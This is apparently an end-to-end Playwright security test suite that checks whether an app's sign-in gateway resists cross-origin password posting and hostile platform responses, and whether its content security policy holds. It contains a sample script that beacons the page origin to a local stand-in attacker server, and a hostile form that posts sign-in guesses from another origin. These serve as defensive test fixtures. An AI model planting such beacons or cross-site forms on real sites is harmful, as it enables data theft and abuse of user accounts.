import http from 'node:http';
import Database from 'better-sqlite3';
import path from 'node:path';
import type { BrowserContext } from '@playwright/test';
import { startAppServer, type AppServer } from '../server/app_server';
import { E2E_APP_PORT, E2E_DIST_DIR } from './servers';
import { DEMO_USER, expect, platformDataDir, platformOrigin, resetPlatform, signIn, test } from './fixtures';

// A second loopback origin plays a hostile site; a third and fourth an app server in front of a
// hostile platform, whose every answer is an HTML page with a script.
const ATTACKER_PORT = Number(process.env.E2E_ATTACKER_PORT ?? 8390);
const HOSTILE_APP_PORT = ATTACKER_PORT + 1;
const HOSTILE_PLATFORM_PORT = ATTACKER_PORT + 2;
const ATTACKER = `http://127.0.0.1:${ATTACKER_PORT}`;

/** What reached the attacker's server from a script that ran in another origin. */
const stolen: string[] = [];
let hostilePlatformCalls = 0;
const servers: http.Server[] = [];
let hostileApp: AppServer;

function listen(port: number, handle: http.RequestListener): Promise<void> {
  const server = http.createServer(handle);
  servers.push(server);
  return new Promise((resolve) => server.listen(port, '127.0.0.1', resolve));
}

const HOSTILE_PAGE =
  '<!doctype html><title>platform</title><body><script>' +
  `const beacon = new Image(); beacon.src = '${ATTACKER}/stolen?from=' + encodeURIComponent(location.origin);` +
  'document.body.append(beacon);</script></body>';

test.beforeAll(async () => {
  await listen(ATTACKER_PORT, (req, res) => {
    const url = new URL(req.url ?? '/', ATTACKER);
    if (url.pathname === '/stolen') {
      stolen.push(url.searchParams.get('from') ?? '');
      res.writeHead(204).end();
      return;
    }
    // A page with a plain sign-in form that posts to wherever it is told.
    const action = url.searchParams.get('to') ?? '';
    const password = url.searchParams.get('password') ?? '';
    res
      .writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
      .end(
        `<!doctype html><form method="post" action="${action}">` +
          `<input name="username" value="${DEMO_USER}"><input name="password" value="${password}">` +
          '<button>go</button></form>',
      );
  });
  await listen(HOSTILE_PLATFORM_PORT, (req, res) => {
    hostilePlatformCalls++;
    req.resume();
    req.on('end', () => res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(HOSTILE_PAGE));
  });
  hostileApp = await startAppServer({
    serverOrigin: `http://127.0.0.1:${HOSTILE_PLATFORM_PORT}`,
    port: HOSTILE_APP_PORT,
    distDir: E2E_DIST_DIR,
  });
});

test.afterAll(async () => {
  await hostileApp.close();
  for (const server of servers) {
    server.closeAllConnections();
    await new Promise<void>((resolve) => server.close(() => resolve()));
  }
  // Whatever a failed run did to the demo account is undone for the journeys after this one.
  await resetPlatform();
});

test.beforeEach(async () => {
  await resetPlatform();
  stolen.length = 0;
  hostilePlatformCalls = 0;
});

/**
 * Opens the attacker's page in a new tab and submits its form to `target`; resolves once the
 * browser has dealt with the answer, as a download or as a page that has loaded (images too).
 */
async function postFromAttacker(
  context: BrowserContext,
  target: string,
  password: string,
): Promise<'download' | 'page'> {
  const page = await context.newPage();
  try {
    await page.goto(`${ATTACKER}/?to=${encodeURIComponent(target)}&password=${encodeURIComponent(password)}`);
    const download = page.waitForEvent('download').then(() => 'download' as const);
    const shown = page.waitForURL(target, { waitUntil: 'load' }).then(
      () => 'page' as const,
      () => 'download' as const,
    );
    await page.getByRole('button', { name: 'go' }).click();
    return await Promise.race([download, shown]);
  } finally {
    await page.close();
  }
}

/** The platform's count of failed sign-ins for an account, and whether it is locked. */
function throttleOf(account: string): { failures: number; locked: boolean } {
  const db = new Database(path.join(platformDataDir(), 'platform.sqlite'), { readonly: true });
  try {
    const row = db
      .prepare<[string], { failures: number; locked_until: number }>(
        'SELECT failures, locked_until FROM login_failures WHERE account = ?',
      )
      .get(account);
    return { failures: row?.failures ?? 0, locked: (row?.locked_until ?? 0) > 0 };
  } finally {
    db.close();
  }
}

test.describe('another origin against the gateway', () => {
  test('cannot post sign-in guesses through it: the account is neither counted nor locked', async ({
    page,
    context,
  }) => {
    const target = `http://127.0.0.1:${E2E_APP_PORT}/gateway/applogin.shtml`;
    for (let i = 0; i < 6; i++) await postFromAttacker(context, target, `guess-${i}`);
    expect(throttleOf(DEMO_USER)).toEqual({ failures: 0, locked: false });
    // The driver still signs in in the app.
    await signIn(page);
  });

  test('cannot open a platform answer as a page of the app’s origin', async ({ context }) => {
    const target = `http://127.0.0.1:${HOSTILE_APP_PORT}/gateway/applogin.shtml`;
    const plain = await postFromAttacker(context, target, 'x');
    expect(stolen).toEqual([]);
    expect(plain).toBe('download');
    expect(hostilePlatformCalls).toBe(0);

    // Even a navigation that somehow carried the app's header gets an answer that is no page.
    await context.route(`http://127.0.0.1:${HOSTILE_APP_PORT}/gateway/**`, (route) =>
      route.continue({ headers: { ...route.request().headers(), 'x-requested-with': 'hengtuxun-driver' } }),
    );
    expect(await postFromAttacker(context, target, 'x')).toBe('download');
    expect(hostilePlatformCalls).toBe(1);
    expect(stolen).toEqual([]);
  });
});

test.describe('the app under its own policy', () => {
  test.use({ serviceWorkers: 'allow' });

  test('signs in, shows the platform’s photos and starts its worker without a single violation', async ({
    page,
  }) => {
    await page.addInitScript(() => {
      const seen: string[] = [];
      Object.assign(window, { cspViolations: seen });
      document.addEventListener('securitypolicyviolation', (e) =>
        seen.push(`${e.violatedDirective} ${e.blockedURI}`),
      );
    });
    await signIn(page);
    await page.getByRole('button', { name: '我的', exact: true }).click();
    await expect(page.getByRole('button', { name: '退出登录' })).toBeVisible();
    const origin = platformOrigin();
    await expect
      .poll(() =>
        page.evaluate(
          (from) =>
            [...document.images].filter(
              (img) => img.src.startsWith(from) && img.complete && img.naturalWidth > 0,
            ).length,
          origin,
        ),
      )
      .toBeGreaterThan(0);
    expect(await page.evaluate(() => navigator.serviceWorker.ready.then((r) => r.active !== null))).toBe(
      true,
    );
    expect(
      await page.evaluate(() => (window as unknown as { cspViolations: string[] }).cspViolations),
    ).toEqual([]);
  });
});
